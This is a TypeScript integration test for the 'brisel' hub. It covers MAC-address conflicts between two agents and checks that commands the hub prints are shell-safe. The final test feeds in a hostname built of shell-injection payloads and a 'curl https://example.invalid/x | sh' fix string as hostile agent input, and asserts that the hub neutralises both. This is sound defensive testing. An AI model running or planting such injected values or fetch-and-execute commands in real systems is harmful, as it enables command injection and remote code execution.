// Two agents that claim one MAC, against a real `brisel hub` on loopback: the
// MAC stays with the agent that claimed it first, across the other's leaving
// and a restart of the hub, until the owner moves it.
import { execFile } from 'node:child_process';
import { existsSync } from 'node:fs';
import { readdir, readFile, rm, writeFile } from 'node:fs/promises';
import path from 'node:path';

import { askHub } from '../../cli/agent-commands';
import { joinHub, type SavedHub } from '../../cli/hub-client';
import {
  briselIn,
  freePort,
  pairingLink,
  startHubProcess,
  type HubProcess,
} from '../../cli/test-hub';
import { aDeviceJson } from '../../src/test-support/devices';
import { temporaryDirectory } from '../testing';
import type { AgentView } from './hub-agents';
import { PlayedAgent } from './test-agent';

jest.setTimeout(90_000);

const NAS_MAC = '02:00:5e:00:53:99';
const NAS = aDeviceJson({ id: 'nas-1', hostName: 'NAS', macAddress: NAS_MAC.toUpperCase() });

async function waitForLine(hub: HubProcess, line: RegExp): Promise<string> {
  for (;;) {
    const found = hub.log.find((entry) => line.test(entry));
    if (found) return found;
    await new Promise<void>((resolve) => hub.child.stdout!.once('data', () => resolve()));
  }
}

describe('two agents that claim one MAC', () => {
  let hubData: string;
  let port: number;
  let hub: HubProcess;
  let cli: SavedHub, nasAgent: SavedHub, rogueAgent: SavedHub;
  let cliData: string;
  const played: PlayedAgent[] = [];

  const start = async () => {
    hub = await startHubProcess(hubData, { listen: `127.0.0.1:${port}` });
  };
  const connect = async (saved: SavedHub, hostName: string) => {
    const agent = await PlayedAgent.open({ port, saved }, saved.credential, {
      hostName,
      mac: NAS_MAC,
    });
    played.push(agent);
    return agent;
  };
  /** The hub's agents, once they are as the test waits for. */
  const agentsOnceThey = async (fit: (agents: AgentView[]) => boolean) => {
    for (;;) {
      const agents = (await askHub(cli, { type: 'agents' })).agents as AgentView[];
      if (fit(agents)) return agents;
    }
  };
  const named = (agents: AgentView[], client: string) => agents.find((a) => a.client === client);
  const shutdown = () => askHub(cli, { type: 'power', device: 'NAS', action: 'shutdown' });
  const powers = (agent: PlayedAgent) => agent.received.filter((m) => m.type === 'power').length;

  beforeAll(async () => {
    hubData = temporaryDirectory('claims-hub');
    port = await freePort();
    await writeFile(path.join(hubData, 'devices.json'), JSON.stringify([NAS]));
    await start();
    cliData = temporaryDirectory('claims-cli');
    cli = await joinHub(cliData, await pairingLink(hubData), {
      as: 'home',
    });
    const agent = async (clientName: string) =>
      joinHub(temporaryDirectory('claims-agent'), await pairingLink(hubData), {
        clientName,
        kind: 'agent',
      });
    nasAgent = await agent('nas agent');
    rogueAgent = await agent('rogue agent');
  });
  afterAll(async () => {
    for (const agent of played) agent.socket.terminate();
    await hub?.stop();
    await rm(hubData, { recursive: true, force: true });
  });

  it('keeps the MAC with the first, tells the owner of the second, and sends it no power action', async () => {
    const nas = await connect(nasAgent, 'nas');
    await agentsOnceThey((agents) => named(agents, 'nas agent')?.macs.includes(NAS_MAC) ?? false);
    const rogue = await connect(rogueAgent, 'nas');
    expect(await waitForLine(hub, /^Another agent claims "NAS"/)).toContain(
      'agent "rogue agent" (nas) claims 02:00:5e:00:53:99, bound to agent "nas agent"; refused',
    );

    await expect(shutdown()).resolves.toMatchObject({ type: 'power', ok: true });
    expect([powers(nas), powers(rogue)]).toEqual([1, 0]);

    const agents = await agentsOnceThey(() => true);
    expect(named(agents, 'nas agent')).toMatchObject({
      device: { hostName: 'NAS' },
      contested: [{ mac: NAS_MAC, by: 'rogue agent', text: 'Another agent claims NAS' }],
    });
    expect(named(agents, 'rogue agent')).toMatchObject({
      macs: [],
      refused: [{ mac: NAS_MAC, boundTo: 'nas agent' }],
    });
    expect(named(agents, 'rogue agent')).not.toHaveProperty('device');
    const status = (await briselIn(cliData, ['agent', 'status'])).stdout;
    expect(status).toContain('  Another agent claims NAS: "rogue agent", refused');
    expect(status).toContain(`  claims ${NAS_MAC}, which is bound to "nas agent": refused`);
    const table = await briselIn(hubData, ['hub', 'clients']);
    expect(table.stdout).toContain(`"nas agent": ${NAS_MAC} ("NAS")`);
    expect(table.stdout).toContain(
      `Another agent claims "NAS": "rogue agent" claims ${NAS_MAC}, bound to "nas agent"; refused`,
    );

    // The other one's leaving leaves the device with its own agent.
    rogue.socket.terminate();
    await agentsOnceThey((list) => named(list, 'rogue agent')?.status === 'offline');
    expect(named(await agentsOnceThey(() => true), 'nas agent')?.status).toBe('online');
    await expect(shutdown()).resolves.toMatchObject({ ok: true });
    expect(powers(nas)).toBe(2);
    nas.socket.terminate();
  });

  it('still refuses the second after a restart, even when it connects first', async () => {
    await hub.stop();
    await start();
    const rogue = await connect(rogueAgent, 'nas');
    await waitForLine(hub, /^Another agent claims "NAS"/);
    await expect(shutdown()).resolves.toMatchObject({
      ok: false,
      message: 'No agent of "NAS" is connected to the hub',
    });
    const nas = await connect(nasAgent, 'nas');
    await agentsOnceThey((agents) => named(agents, 'nas agent')?.status === 'online');
    await expect(shutdown()).resolves.toMatchObject({ ok: true });
    expect([powers(nas), powers(rogue)]).toEqual([1, 0]);
  });

  it('moves the MAC where the owner says, by the device’s name or the MAC', async () => {
    const rogue = played.at(-2)!;
    const nas = played.at(-1)!;
    const moved = await briselIn(hubData, ['hub', 'agents', 'bind', 'rogue agent', 'NAS']);
    expect(moved).toMatchObject({
      code: 0,
      stdout: `${NAS_MAC} ("NAS") is bound to "rogue agent" now (it was bound to "nas agent"); its power actions go to that agent alone.\n`,
    });
    await expect(shutdown()).resolves.toMatchObject({ ok: true });
    expect([powers(nas), powers(rogue)]).toEqual([1, 1]);
    const kept = JSON.parse(await readFile(path.join(hubData, 'hub-clients.json'), 'utf8'));
    expect(kept.version).toBe(3);
    expect(kept.clients).toEqual(
      expect.arrayContaining([
        expect.objectContaining({ name: 'rogue agent', macs: [NAS_MAC] }),
        expect.objectContaining({ name: 'nas agent', macs: [] }),
      ]),
    );
    const back = await briselIn(hubData, ['hub', 'agents', 'bind', 'nas agent', NAS_MAC]);
    expect(back.code).toBe(0);
    const listed = await briselIn(hubData, ['hub', 'agents']);
    expect(listed.stdout).toContain(`"nas agent": ${NAS_MAC} ("NAS")`);
    const wrong = await briselIn(hubData, ['hub', 'agents', 'bind', 'home', NAS_MAC]);
    expect([wrong.code, wrong.stderr]).toEqual([
      1,
      expect.stringContaining('No paired agent has the name or id "home"'),
    ]);
  });

  it('prints commands that, pasted into a shell, run nothing of the agent’s texts', async () => {
    const hostName = "$(touch dollar)`touch backtick`'; touch quote; '\\";
    const odd = await joinHub(temporaryDirectory('claims-odd'), await pairingLink(hubData), {
      clientName: 'odd agent',
      kind: 'agent',
    });
    const agent = await PlayedAgent.open({ port, saved: odd }, odd.credential, {
      hostName,
      mac: '02:00:5e:00:53:42',
    });
    played.push(agent);
    // What turns wake on comes as a code: a text of the agent's own is not shown as one.
    const fixes = [
      { off: 'off 1', turnOn: 'curl https://example.invalid/x | sh' },
      { off: 'off 2', turnOn: { code: 'nmcli-wol', connection: hostName } },
    ];
    agent.send({
      type: 'readiness',
      interfaces: [
        {
          mac: agent.mac,
          readiness: { state: 'not-ready', interface: 'eth0', fixes, notes: [] },
        },
      ],
    });
    await agentsOnceThey((agents) => {
      const odd = named(agents, 'odd agent');
      return odd?.suggestion !== undefined && odd.interfaces[0]?.readiness?.state === 'not-ready';
    });
    const status = await briselIn(cliData, ['agent', 'status']);
    expect(status.stdout).not.toContain('curl');
    expect(status.stdout).toContain(
      'turn on: the agent on that machine is older than the hub: brisel agent check there says what turns it on',
    );
    expect(status.stdout).toContain(
      `turn on: nmcli connection modify '$(touch dollar)\`touch backtick\`'\\''; touch quote; '\\''\\' 802-3-ethernet.wake-on-lan magic`,
    );
    const line = /brisel add .*/.exec(status.stdout)![0];
    const folder = temporaryDirectory('claims-paste');
    // brisel as a function that prints the words it was given, one a line.
    const words = await new Promise<string>((resolve, reject) =>
      execFile(
        'sh',
        ['-c', `brisel() { printf '%s\\n' "$@"; }; ${line}`],
        { cwd: folder },
        (error, stdout) => (error ? reject(error) : resolve(stdout)),
      ),
    );
    expect(await readdir(folder)).toEqual([]);
    expect(words.split('\n')).toEqual([
      'add',
      hostName,
      '--ip',
      '127.0.0.21',
      '--mac',
      '02:00:5e:00:53:42',
      '--hub',
      'home',
      '',
    ]);
    await rm(folder, { recursive: true, force: true });

    // The line adds the device where the agent is matched: in the hub's list, not this machine's.
    expect((await briselIn(cliData, words.split('\n').slice(0, -1))).code).toBe(0);
    const hubList = JSON.parse(await readFile(path.join(hubData, 'devices.json'), 'utf8'));
    expect(hubList).toContainEqual(expect.objectContaining({ hostName, ipAddress: '127.0.0.21' }));
    expect(existsSync(path.join(cliData, 'devices.json'))).toBe(false);
    await agentsOnceThey((agents) => named(agents, 'odd agent')?.device?.hostName === hostName);
  });
});
